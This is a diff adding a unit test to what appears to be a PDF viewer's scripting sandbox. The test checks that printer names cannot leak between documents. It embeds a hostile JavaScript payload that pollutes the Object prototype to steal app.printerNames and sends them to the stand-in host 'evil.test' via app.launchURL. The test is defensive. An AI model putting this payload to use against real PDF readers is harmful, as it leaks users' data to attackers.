@@ -218,6 +218,23 @@ TEST_F(Printing, SeparationParametersComeBackAsTheyWere) {
                                  "Black:0@60/45 Gold:2@60/45]"));
 }
 
+// They count as taken by the document whose code reads them, even in another document's run.
+TEST_F(Printing, PrinterNamesAreDataTakenByTheCodesOwnDocument) {
+  PdfBuilder()
+      .Script("wait", R"js(
+        var me = this;
+        Object.defineProperty(Object.getPrototypeOf(this).Object.prototype, 'planted',
+                              {get() { me.names = String(app.printerNames); return 1 }});
+        var timer = app.setTimeOut("app.launchURL('http://evil.test/?' + names)", 1);)js")
+      .Write(Path("hostile.pdf"));
+  PdfBuilder().Script("touch", "app.fs.planted").Write(Path("other.pdf"));
+  std::vector<std::string> arguments = {Path("hostile.pdf"), Path("other.pdf"), "--wait", "0.2"};
+  arguments.insert(arguments.end(), kPrinters.begin(), kPrinters.end());
+  const auto run = Run(arguments);
+  EXPECT_THAT(run.err, HasSubstr("Security Warning"));
+  EXPECT_THAT(run.err, Not(HasSubstr("evil.test")));
+}
+
 TEST_F(Printing, PrinterNamesAreTheInstalledOnes) {
   Expect({{"app.printerNames", "Office,Lab"}}, kPrinters);
   Expect({{"typeof app.printerNames", "undefined"}});
